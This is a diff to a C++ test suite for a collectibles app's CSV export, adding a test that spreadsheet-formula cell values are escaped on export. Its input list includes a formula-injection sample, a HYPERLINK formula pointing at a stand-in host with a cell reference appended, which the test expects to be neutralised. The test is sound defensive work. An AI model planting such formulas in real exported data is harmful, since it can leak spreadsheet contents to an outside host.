@@ -6,6 +6,7 @@
 #include "platform/atomicfile.h"
 #include "printing/csvexport.h"
 #include "tests/harness.h"
+#include "tests/seams.h"
 
 namespace bw {
 namespace {
@@ -134,7 +135,7 @@ const std::vector<std::vector<std::string>> expectedRows = {
     {"Caf\xc3\xa9, \"the\" Bear", "4041", "1995-08-02", "1999-01-01", "1998-03-12", "1999-12-31", "5.00",
      "12.50", "20.00", "Ty (McDonald's Teenie)", "2 (opens/skinny TY)", "Near Mint", "Missing", "Red/White",
      "/pics/caf\xc3\xa9.jpg", "First line, with a comma\nSecond \"quoted\" line\n\nFourth \xe2\x82\xac"},
-    {"Plain", "4040", "", "", "", "", "", "", "", "Ty", "1 (doesn't open)", "Mint in Package",
+    {"Plain", "4040", "", "13/01/1999", "", "", "", "", "", "Ty", "1 (doesn't open)", "Mint in Package",
      "Mint in Protector", "Black/White", "", "Other record"}};
 
 TEST_F(CsvExport, EveryRecordReadsBackThroughACsvReader)
@@ -211,9 +212,10 @@ TEST_F(CsvExport, FailuresLeaveTheOldFileAndSayWhy)
 {
     h.write("Beanies.csv", "old");
     h.savefile.choice = h.file("Beanies.csv");
-    failWritesAfterBytes(10);
-    h.run([&] { exportcsvClick(h.st); });
-    failWritesAfterBytes(std::nullopt);
+    {
+        test::FailingWrites full(10);
+        h.run([&] { exportcsvClick(h.st); });
+    }
     EXPECT_EQ(h.boxes.texts(), std::vector<std::string>{"Cannot create file " + h.file("Beanies.csv") +
                                                         "\nNo space left on device"});
     EXPECT_EQ(h.read("Beanies.csv"), "old");
@@ -233,6 +235,64 @@ TEST_F(CsvExport, FailuresLeaveTheOldFileAndSayWhy)
     h.run([&] { exportcsvClick(h.st); });
     EXPECT_TRUE(h.boxes.shown.empty());
     EXPECT_EQ(h.read("Beanies.csv"), "old");
+}
+
+// Python's csv module reads a file given a name at the length limit; what a
+// spreadsheet would run as a formula reads as text; every date the window
+// shows is there; a note's leading empty line stays.
+TEST(CsvEdges, SpreadsheetSafeCellsPartialDatesAndALongName)
+{
+    if (std::system("python3 -c 'import csv' >/dev/null 2>&1") != 0)
+        GTEST_SKIP() << "no python3";
+    test::Harness h;
+    fillBuiltInEntries(h.st);
+    h.st.dateOrder = DateOrder::DayFirst;
+    const std::pair<const char*, const char*> names[] = {
+        {"=HYPERLINK(\"http://x\"&A3)", "'=HYPERLINK(\"http://x\"&A3)"},
+        {"+1", "'+1"},
+        {"-2", "'-2"},
+        {"@SUM(A1)", "'@SUM(A1)"},
+        {"\tTab", "'\tTab"},
+        {"\rCr", "'\rCr"},
+        {"'=1", "''=1"}, // would lose its own apostrophe on import
+        {"''-1", "'''-1"},
+        {"Plain = fine", "Plain = fine"},
+    };
+    for (const auto& [name, cell] : names)
+        h.st.RecordList.add(std::string("k|") + name + "|1|00001996|30021996|1996|15061996||||0|0|0|0|0||");
+    h.st.NoteList.add("k|");
+    h.st.NoteList.add("k|after an empty line");
+    const std::string fileName = std::string(247, 'b') + ".csv";
+    h.savefile.choice = h.file(fileName);
+    h.run([&] { exportcsvClick(h.st); });
+    ASSERT_TRUE(h.boxes.shown.empty()) << h.boxes.texts()[0];
+    h.write("read.py", "import csv,json,sys\n"
+                       "with open(sys.argv[1], newline='', encoding='utf-8') as f:\n"
+                       "    for row in csv.reader(f):\n"
+                       "        print(json.dumps([row[0]] + row[2:6] + [row[15]]))\n");
+    FILE* pipe = popen(("python3 '" + h.file("read.py") + "' '" + h.file(fileName) + "'").c_str(), "r");
+    ASSERT_NE(pipe, nullptr);
+    std::string out;
+    char buf[4096];
+    while (std::size_t n = std::fread(buf, 1, sizeof buf, pipe))
+        out.append(buf, n);
+    ASSERT_EQ(pclose(pipe), 0);
+    const auto json = [](const std::string& text) {
+        std::string q = "\"";
+        for (char c : text)
+            q += c == '"'    ? "\\\""
+                 : c == '\t' ? "\\t"
+                 : c == '\r' ? "\\r"
+                 : c == '\n' ? "\\n"
+                             : std::string(1, c);
+        return q + "\"";
+    };
+    std::string expected =
+        "[\"Name\", \"Birthday\", \"Retired\", \"Purchase Date\", \"Selling Date\", \"Notes\"]\n";
+    for (const auto& [name, cell] : names)
+        expected += "[" + json(cell) + ", \"00/00/1996\", \"30/02/1996\", \"1996\", \"1996-06-15\", " +
+                    json("\nafter an empty line") + "]\n";
+    EXPECT_EQ(out, expected);
 }
 
 } // namespace
